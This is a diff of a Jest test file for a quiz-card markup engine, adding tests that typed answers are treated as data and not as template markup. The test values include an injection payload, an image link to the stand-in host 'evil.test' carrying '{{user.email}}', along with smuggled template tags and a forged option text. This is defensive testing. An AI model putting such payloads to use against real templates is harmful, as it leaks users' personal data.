@@ -1,9 +1,17 @@
 import { DEMO_APP_ID, registerUser } from '../../../../jest/devserver';
 import { ApiClient } from '../../../common/vornask';
 import type { Content } from '../../../models/records';
-import { authoredText, buildCards, getQuestionResponseCML, loadCards, orderCards, type SwipeCard } from './swipeCards';
+import { resolveAtoms } from '../../../cml/cmlAtoms';
+import { processText } from '../../../cml/cmlPipeline';
+import { authoredText, buildCards, getQuestionResponseCML, loadCards, orderCards, type PanelAnswer, type SwipeCard } from './swipeCards';
 
 const id = (n: number) => `6500000000000000380002${String(n).padStart(2, '0')}`;
+
+// The card's text as the markup engine fills it, values put back as the renderer shows them.
+const cardText = (answers: PanelAnswer[]) => {
+  const { source, data } = getQuestionResponseCML(answers);
+  return processText(source, data).map((entry) => (entry.kind === 'text' ? resolveAtoms(entry.text, entry.values ?? []) : entry));
+};
 
 describe('getQuestionResponseCML', () => {
   test.each([
@@ -11,8 +19,21 @@ describe('getQuestionResponseCML', () => {
     ['a multi-select answer', [{ options: [{ text: 'Tea' }, { text: 'Cake' }] }], '- Tea\n- Cake\n'],
     ['a single choice', [{ option: { text: 'Yes' } }], '- Yes\n'],
     ['a multi-response text, separators kept', [{ text: 'one[###]two' }], '\none[###]two'],
-    ['no answer', [], ''],
-  ])('%s', (_, answers, text) => expect(getQuestionResponseCML(answers)).toBe(text));
+  ])('%s', (_, answers, text) => expect(cardText(answers)).toEqual([text]));
+
+  test('no answer gives no text', () => expect(cardText([])).toEqual([]));
+
+  // A typed answer holding an image, a data tag, a link tag and a bracket tag is shown as typed, and none of it is in
+  // the source the engine reads.
+  test.each<[string, PanelAnswer]>([
+    ['a text answer', { text: '![x](https://evil.test/{{user.email}}) {{activityLink "A1"}} [random]a|b[/random]' }],
+    ['a choice stored with a forged option text', { option: { text: '{{questionResponse "Q1"}}' } }],
+  ])('%s is data, never markup', (_, answer) => {
+    const typed = answer.text ?? answer.option?.text ?? '';
+    const { source } = getQuestionResponseCML([answer]);
+    expect(source).not.toContain(typed);
+    expect(cardText([answer]).join('')).toContain(typed);
+  });
 });
 
 test('authored quotes lose the underscores round them', () => {
